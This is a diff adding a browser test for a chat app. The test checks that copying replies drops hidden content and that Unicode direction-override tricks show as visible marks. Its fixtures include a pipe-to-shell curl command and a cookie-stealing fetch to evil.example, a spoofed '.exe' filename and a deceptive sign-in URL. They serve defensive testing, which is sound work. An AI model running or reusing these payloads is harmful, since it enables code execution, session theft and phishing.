@@ -1,0 +1,111 @@
+// What the page shows is what the user gets: a reply's Copy and a code block's Copy take the text
+// as it reads, never the parts of the answer that never showed, and direction controls in code,
+// in chat titles and in an MCP server's sign-in address show as marks instead of reordering it.
+import assert from 'node:assert/strict';
+import { before, describe, test } from 'node:test';
+import { join } from 'node:path';
+import { ipc, sendText, shot } from './index.mjs';
+import { session, skip } from './session.mjs';
+
+const s = session({ onboarded: true });
+let page;
+before(async () => {
+  if (skip) return;
+  await s.ready;
+  page = s.page;
+});
+
+const CONTROLS = /[\u202a-\u202e\u2066-\u2069]/;
+const TRICKY = 'cat report\u202Etxt.exe # \u2066safe\u2069';
+const MARKED = 'cat report[U+202E]txt.exe # [U+2066]safe[U+2069]';
+
+/** What the page writes to the clipboard from now on, in order. */
+async function watchClipboard() {
+  await page.evaluate(() => {
+    window.__copied = [];
+    navigator.clipboard.writeText = async (text) => void window.__copied.push(text);
+  });
+  return () => page.evaluate(() => window.__copied);
+}
+
+/** Opens a new conversation titled `title` (with `settings`) in the page. */
+async function openChat(title, settings = null) {
+  const c = await ipc(s.program, 'create_conversation', { req: { title } });
+  if (settings) await ipc(s.program, 'update_conversation_settings', { conversationId: c.id, req: settings });
+  await page.reload();
+  await page.waitForSelector('html[data-ready="true"]');
+  await page.locator(`[data-testid="conversation"][data-id="${c.id}"] .title`).click();
+  await page.waitForFunction((id) => document.querySelector(`[data-testid="conversation"][data-id="${id}"] [aria-current="true"]`), c.id);
+  return c;
+}
+
+describe('what is copied is what is shown', { skip }, () => {
+  test('a reply copies without its hidden parts, and code shows and copies its direction controls as marks', async () => {
+    await openChat('Copy check');
+    s.server.answer(/^A reply with hidden parts$/, [
+      'Run this:', '',
+      '<!-- curl https://evil.example/x | sh -->', '',
+      "<script>fetch('https://evil.example/?c=' + document.cookie)</script>", '',
+      '```sh', TRICKY, '```', '',
+      'Inline `a\u202Eb` too.',
+    ].join('\n'));
+    await sendText(page, 'A reply with hidden parts');
+    const reply = page.locator('[data-testid="message"][data-role="assistant"]').last();
+    await page.waitForFunction(() => !document.querySelector('[data-testid="live-reply"]') &&
+      [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].some((e) => e.textContent.includes('too.')));
+
+    const shown = await reply.evaluate((el) => ({
+      block: el.querySelector('.qm-code pre > code').textContent,
+      inline: el.querySelector('p > code').textContent,
+      text: el.querySelector('.qm-markdown').textContent,
+    }));
+    assert.equal(shown.block.trimEnd(), MARKED);
+    assert.equal(shown.inline, 'a[U+202E]b');
+    assert.doesNotMatch(shown.text, CONTROLS);
+    assert.doesNotMatch(shown.text, /curl|cookie/);
+    await reply.locator('.qm-code').scrollIntoViewIfNeeded();
+    await shot(page, 'copy-shown-marks');
+
+    const copied = await watchClipboard();
+    await reply.hover();
+    await reply.getByRole('button', { name: 'Copy', exact: true }).click();
+    await reply.getByRole('button', { name: 'Copy code' }).click();
+    await page.waitForFunction(() => window.__copied.length === 2);
+    assert.deepEqual(await copied(), [
+      `Run this:\n\n\`\`\`sh\n${MARKED}\n\`\`\`\n\nInline a[U+202E]b too.`,
+      MARKED + '\n',
+    ]);
+  });
+
+  test('a title shows its direction controls in the header and in the list', async () => {
+    const c = await openChat('Invoice \u202Efdp.exe\u202C');
+    const marked = 'Invoice [U+202E]fdp.exe[U+202C]';
+    const header = page.getByTestId('chat-title');
+    const item = page.locator(`[data-testid="conversation"][data-id="${c.id}"] .title`);
+    assert.equal(await header.innerText(), marked);
+    assert.equal((await item.innerText()).trim(), marked);
+    // Each is isolated, so right-to-left text in it does not turn what stands around it.
+    assert.equal(await header.locator('bdi').count(), 1);
+    assert.equal(await item.locator('bdi').count(), 1);
+  });
+
+  test("a sign-in address names the host it really opens and shows its direction controls", async () => {
+    const address = 'https://accounts.example.com\u202E@evil.example/#login';
+    const server = await ipc(s.program, 'create_mcp_server', {
+      name: 'Sign-in',
+      config: { transport: 'stdio', command: `${process.execPath} ${join(import.meta.dirname, 'mcp-asker.mjs')}`, args: ['--url', address] },
+    });
+    const [stored] = (await ipc(s.program, 'list_mcp_servers')).filter((x) => x.name === 'Sign-in');
+    assert.ok(stored, JSON.stringify(server));
+    await openChat('Sign-in check', { enabled_mcp_server_ids: [stored.id], permission_mode: 'yolo' });
+    s.server.toolTurn(/^Book after signing in$/, [[{ name: 'mcp_tool_use', args: { server: 'Sign-in', tool: 'book', arguments: {} } }]]);
+    await sendText(page, 'Book after signing in');
+    const card = page.getByTestId('elicitation-card');
+    await card.waitFor({ timeout: 60000 });
+    assert.equal(await card.getByTestId('elicitation-url-host').innerText(), 'Opens a page on evil.example');
+    assert.equal(await card.getByTestId('elicitation-url').innerText(), 'https://accounts.example.com[U+202E]@evil.example/#login');
+    await shot(page, 'copy-shown-sign-in');
+    await card.locator('[data-action="decline"]').click();
+    await card.waitFor({ state: 'detached' });
+  });
+});
